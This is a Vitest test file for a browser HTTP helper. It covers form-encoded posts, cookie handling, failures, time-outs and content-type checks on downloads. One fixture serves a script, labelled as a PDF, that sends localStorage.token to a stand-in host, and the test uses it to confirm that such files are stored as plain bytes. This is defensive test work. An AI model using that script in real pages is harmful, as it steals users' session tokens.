// @vitest-environment node
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
import { resolveObjectURL } from 'node:buffer';
import { downloadFile, request } from './http';
import { keptKind } from './files';
import { isHttpFailure } from '../types';

let server: Server;
let base = '';
let lastBody = '';
let lastType = '';

beforeAll(async () => {
  server = createServer((req, res) => {
    let body = '';
    req.on('data', (c) => (body += c));
    req.on('end', () => {
      lastBody = body;
      lastType = req.headers['content-type'] ?? '';
      if (req.url?.startsWith('/json')) return res.end(JSON.stringify({ ok: 1, q: req.url }));
      if (req.url === '/text') return res.end('<html>oops</html>');
      if (req.url === '/empty') return res.end('');
      if (req.url === '/500') {
        res.statusCode = 500;
        return res.end('{"msg":"boom"}');
      }
      if (req.url === '/slow') return setTimeout(() => res.end('late'), 2000);
      if (req.url === '/hang') return req.socket.destroy();
      // a server names whatever type it likes
      if (req.url === '/page.pdf') {
        res.setHeader('content-type', 'application/pdf');
        return res.end('<html><script>fetch("//x.test/?t=" + localStorage.token)</script></html>');
      }
      if (req.url === '/pic.html') {
        res.setHeader('content-type', 'text/html');
        return res.end(Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0]));
      }
      res.end('?');
    });
  });
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  base = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
});

afterAll(() => new Promise<void>((r) => server.close(() => r())));

describe('browser http', () => {
  it('posts a record form-encoded when the content type says so, and parses a JSON reply', async () => {
    const out = await request({
      url: `${base}/json`,
      method: 'POST',
      header: { 'content-type': 'application/x-www-form-urlencoded' },
      data: { 'bean.name': '张 三', n: 1, obj: { a: 1 } },
    });
    expect(out).toMatchObject({ statusCode: 200, data: { ok: 1 } });
    expect(lastType).toBe('application/x-www-form-urlencoded');
    expect(new URLSearchParams(lastBody).get('bean.name')).toBe('张 三');
    expect(new URLSearchParams(lastBody).get('obj')).toBe('{"a":1}');
  });

  it("sends the server's cookies across origins only when asked to", async () => {
    const seen = vi.spyOn(globalThis, 'fetch');
    try {
      await request({ url: `${base}/json`, method: 'POST', data: {}, withCredentials: true });
      await request({ url: `${base}/json`, method: 'POST', data: {} });
      expect(seen.mock.calls.map(([, init]) => init?.credentials)).toEqual(['include', 'same-origin']);
    } finally {
      seen.mockRestore();
    }
  });

  it('sends a GET record as the query', async () => {
    const out = await request({ url: `${base}/json`, method: 'GET', data: { a: 'x y' } });
    expect(out).toMatchObject({ statusCode: 200, data: { q: '/json?a=x+y' } });
  });

  it.each([
    ['a body that is not JSON arrives as its text', '/text', { statusCode: 200, data: '<html>oops</html>' }],
    ['an empty body arrives as the empty text', '/empty', { statusCode: 200, data: '' }],
    ['status 500 arrives as a reply, not a failure', '/500', { statusCode: 500, data: { msg: 'boom' } }],
  ])('%s', async (_n, path, expected) => {
    const out = await request({ url: base + path, method: 'POST', data: {} });
    expect(out).toMatchObject(expected);
    expect(isHttpFailure(out)).toBe(false);
  });

  it.each<[string, { url: string; timeout?: number; closedPort?: boolean }, string]>([
    ['no reply (connection dropped)', { url: '/hang' }, 'network'],
    ['time-out', { url: '/slow', timeout: 100 }, 'timeout'],
    ['nobody listening', { url: '/x', closedPort: true }, 'network'],
  ])('%s is a failure record only', async (_n, o, reason) => {
    const url = o.closedPort ? 'http://127.0.0.1:1/x' : base + o.url;
    const out = await request({ url, method: 'GET', timeout: o.timeout });
    expect(isHttpFailure(out)).toBe(true);
    expect(out).toMatchObject({ reason });
    expect(out).not.toHaveProperty('statusCode');
  });

  it('abort ends the request as a failure', async () => {
    const task = request({ url: `${base}/slow`, method: 'GET' });
    task.abort();
    expect(await task).toMatchObject({ reason: 'abort' });
  });

  it.each([
    ['script served as a PDF is kept as plain bytes', '/page.pdf', 'application/octet-stream', 'other'],
    ['a picture served as HTML is kept as the picture', '/pic.html', 'image/png', 'image'],
  ])('a download of %s', async (_n, path, type, kind) => {
    const out = await downloadFile({ url: base + path });
    if ('errMsg' in out) throw new Error(out.errMsg);
    expect(out.statusCode).toBe(200);
    expect(out.tempFilePath).toMatch(/^blob:/);
    expect(resolveObjectURL(out.tempFilePath)?.type).toBe(type);
    expect(keptKind(out.tempFilePath)).toBe(kind);
  });
});
